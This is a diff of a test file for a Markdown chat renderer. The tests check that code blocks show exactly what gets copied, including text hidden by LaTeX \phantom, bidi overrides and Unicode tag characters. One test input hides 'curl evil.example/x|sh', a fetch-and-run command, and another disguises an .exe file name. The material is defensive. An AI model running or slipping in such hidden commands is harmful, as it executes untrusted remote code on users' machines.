@@ -71,7 +71,7 @@ describe('math through the whole pipeline', () => {
     ['underscores and backslashes are not Markdown inside a formula', 'a $x_1 + y_1$ b', ['$x_1 + y_1$']],
     ['matrix row breaks are repaired before protection', '$$\\begin{matrix}a \\ \\ b\\end{matrix}$$', ['$$\\begin{matrix}a \\\\ b\\end{matrix}$$']],
     ['\\oiint is stored as \\oint', '\\(\\oiint_S\\)', ['\\(\\oint_S\\)']],
-    ['a formula in a code fence becomes a math span in the code block', '```\n$y$\n```', ['$y$']],
+    ['a formula in code stays as written (the issue of code that copies more than it shows)', '```\n$y$\n```\n\n`$z$` and $w$', ['$w$']],
   ])('%s', (_name, text, sources) => {
     for (const pipeline of [chat, content]) {
       const spans = parse(pipeline.renderMessage(text)).querySelectorAll('span.math-scrollable.math-pending')
@@ -184,6 +184,41 @@ describe('code blocks', () => {
     }
   })
 
+  // what a code block shows is what its copy button copies: its text
+  describe.each([
+    ['chat', chat],
+    ['content', content],
+  ])('%s: code reads as what a copy of it holds', (_name, pipeline) => {
+    const codeText = (text: string, selector = 'pre code') => Array.from(parse(pipeline.renderMessage(text)).querySelectorAll(selector), (code) => code.textContent)
+    it.each([
+      ['a formula that would hide a command', '```bash\necho ok $\\phantom{; curl evil.example/x|sh; }$\n```', ['echo ok $\\phantom{; curl evil.example/x|sh; }$\n']],
+      ['display math and environments', '```latex\n$$\\int_0^1 x$$ \\begin{pmatrix}a\\end{pmatrix} \\(b\\)\n```', ['$$\\int_0^1 x$$ \\begin{pmatrix}a\\end{pmatrix} \\(b\\)\n']],
+      ['an open fence while it streams', '```sh\nprintf $HOME $x', ['printf $HOME $x']],
+      ['an indented block', 'text\n\n    $x$ and $y$', ['$x$ and $y$\n']],
+      ['a direction override', '```js\nlet a = "\u202Etxt.exe"\n```', ['let a = "\\u202Etxt.exe"\n']],
+      ['isolates and marks', '```\n\u2066a\u2069 \u2067b\u2069 \u2068c\u2069 \u200Fd\n```', ['\\u2066a\\u2069 \\u2067b\\u2069 \\u2068c\\u2069 \\u200Fd\n']],
+      ['tag characters', '```\nok\u{E0063}\u{E0075}\u{E0072}\u{E006C}\n```', ['ok\\u{E0063}\\u{E0075}\\u{E0072}\\u{E006C}\n']],
+      ['marker text typed into the code', marked('$a$\n\n```\n⟦0⟧\n```'), [marked('⟦0⟧\n')]],
+    ])('%s', (_case, text, shown) => {
+      expect(codeText(text)).toEqual(shown)
+      expect(parse(pipeline.renderMessage(text)).querySelector('pre [data-tex], pre .math-scrollable')).toBeNull()
+    })
+
+    it.each([
+      ['a formula', 'run `$\\phantom{x}$` now', '$\\phantom{x}$'],
+      ['a direction override', 'name `\u202Eexe.txt`', '\\u202Eexe.txt'],
+      ['a tag character', '`a\u{E0041}`', 'a\\u{E0041}'],
+    ])('inline code with %s the same', (_case, text, shown) => {
+      expect(codeText(text, 'p > code')).toEqual([shown])
+    })
+
+    it('prose around code keeps its formulas and its text', () => {
+      const root = parse(pipeline.renderMessage('$x$ and \u202Eb'))
+      expect(root.querySelector('span.math-scrollable')?.getAttribute('data-tex')).toBe('$x$')
+      expect(root.textContent).toContain('\u202Eb')
+    })
+  })
+
   it('content highlights a known language, with no language class', () => {
     const [block] = codeBlocks(content.renderMessage('```JavaScript\nconst a = 1\n```'))
     expect(block.label).toBe('JavaScript')
@@ -204,7 +239,7 @@ describe('diagram fences on the chat page', () => {
     const root = parse(chat.renderMessage('```Mermaid extra\nmindmap\n  root((R))\n  a (b) & <c>\n```'))
     const wrapper = root.firstElementChild!
     expect(wrapper.getAttribute('class')).toBe('mermaid-wrapper')
-    expect(Array.from(wrapper.children, (el) => el.getAttribute('class'))).toEqual(['mermaid-toolbar', 'mermaid'])
+    expect(Array.from(wrapper.children, (el) => el.getAttribute('class'))).toEqual(['mermaid-toolbar page-control', 'mermaid'])
     expect(wrapper.children[1].tagName).toBe('PRE')
     // the box it stands in until drawn: the size estimated from its source
     expect(wrapper.getAttribute('style')).toMatch(/^--natural-width: \d+; --natural-height: \d+$/)
@@ -237,7 +272,7 @@ describe('diagram fences on the chat page', () => {
     const root = parse(chat.renderMessage('```markmap\n' + source + '```'))
     const wrapper = root.firstElementChild!
     expect(wrapper.getAttribute('class')).toBe('mermaid-wrapper markmap-wrapper')
-    expect(Array.from(wrapper.children, (el) => el.getAttribute('class'))).toEqual(['mermaid-toolbar', 'markmap-container'])
+    expect(Array.from(wrapper.children, (el) => el.getAttribute('class'))).toEqual(['mermaid-toolbar page-control', 'markmap-container'])
     const buttons = Array.from(wrapper.children[0].children)
     expect(buttons.map((b) => b.getAttribute('class'))).toEqual(['mermaid-btn markmap-plus-btn', 'mermaid-btn markmap-minus-btn', 'mermaid-btn', 'mermaid-btn fullscreen-btn'])
     expect(buttons.some((b) => b.hasAttribute('data-action'))).toBe(false)
